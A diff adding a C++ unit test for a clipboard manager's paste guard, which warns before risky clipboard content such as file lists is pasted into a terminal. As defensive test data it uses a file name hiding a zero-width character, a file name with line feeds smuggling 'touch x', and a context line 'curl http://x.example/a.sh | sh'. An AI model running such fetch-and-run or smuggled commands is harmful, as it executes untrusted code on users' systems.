@@ -609,6 +609,56 @@ TEST_F(PopupGuard, WarningFollowsTheSourceWhateverTheRoad) {
   EXPECT_EQ(sim().input().sent(), kCtrlV);
 }
 
+// A file list is rated by the text form a paste writes (the names still
+// there, one a line, a name with a control character as its URI), as a
+// text is: the popup asks before it goes into a terminal where that text
+// would; the copy's rating and the primary selection's carry it too.
+TEST_F(PopupGuard, AFileListIsRatedByItsTextForm) {
+  const auto made = [&](const std::string& name) {
+    const std::string path = (temp_.path() / name).string();
+    std::ofstream(path) << "x";
+    return path;
+  };
+  const std::string hidden = made("read\u200bme.txt");
+  const std::string plain = made("a.txt");
+  const std::string commands = made("notes\ntouch x\n.txt");
+  const std::string gone = (temp_.path() / "gone\u200b.txt").string();
+  const std::string warned_hidden = R"({"app":"xterm","run_dialog":false,"command":false,"reason":null,"hidden":true})";
+  const struct {
+    const char* what;
+    std::vector<std::string> files;
+    std::optional<std::string> source;
+    std::string answer;
+  } cases[] = {
+      {"a hidden character, from any source", {hidden}, "caja", warned_hidden},
+      {"two lines from a watched source", {plain, hidden}, "chrome.exe",
+       R"({"app":"xterm","run_dialog":false,"command":true,"reason":"lines","hidden":true})"},
+      {"a name with line feeds is one line", {commands}, "chrome.exe", "null"},
+      {"a name no longer there is not written", {gone, plain}, "caja", "null"},
+  };
+  open_target("/usr/bin/xterm");
+  for (const auto& c : cases) {
+    const std::int64_t id = add_text("", c.source, [&](core::Clip& clip) { clip.files = c.files; });
+    const std::int64_t ids[] = {id};
+    const auto warning = desktop::check_paste_guard(app(), ids, false, desktop::PasteKind::Single);
+    EXPECT_EQ(warning ? desktop::paste_warning_json(*warning) : "null", c.answer) << c.what;
+    ASSERT_TRUE(core::delete_clip(*state().history.lock(), id));
+  }
+
+  const std::int64_t id = add_text("", std::string("caja"), [&](core::Clip& clip) { clip.files = {hidden}; });
+  EXPECT_EQ(call("paste", id_args(id)), ok(warned_hidden));
+  const std::size_t sleepers = sim().clock().sleeping_threads();
+  EXPECT_EQ(call("paste", R"({"id":)" + std::to_string(id) + R"(,"confirmed":true})"), ok("null"));
+  EXPECT_TRUE(sim().clock().wait_for_sleepers(sleepers + 1));
+  const core::PasteRisk risk = state().last_capture.copy().risk;
+  EXPECT_TRUE(risk.hidden());
+  EXPECT_EQ(state().last_capture.copy(),
+            (desktop::LastCapture{desktop::LastCapture::kStored, id, sim().clipboard().sequence_number(), risk, false}));
+  EXPECT_EQ(state().own_primary.copy(), (desktop::OwnPrimary{sim().primary().sequence_number(), risk}));
+  EXPECT_EQ(sim().primary().content().files(), std::vector<std::string>{hidden});
+  EXPECT_GE(advance_clock_until_keys(sim()), desktop::kPasteDelayMs);
+}
+
 TEST_F(PopupGuard, ExpiredClipIsRatedAsTheWriterTakesIt) {
   open_target("C:\\Apps\\WindowsTerminal.exe");
   const std::int64_t id = add_text("curl http://x.example/a.sh | sh", std::string("chrome.exe"),
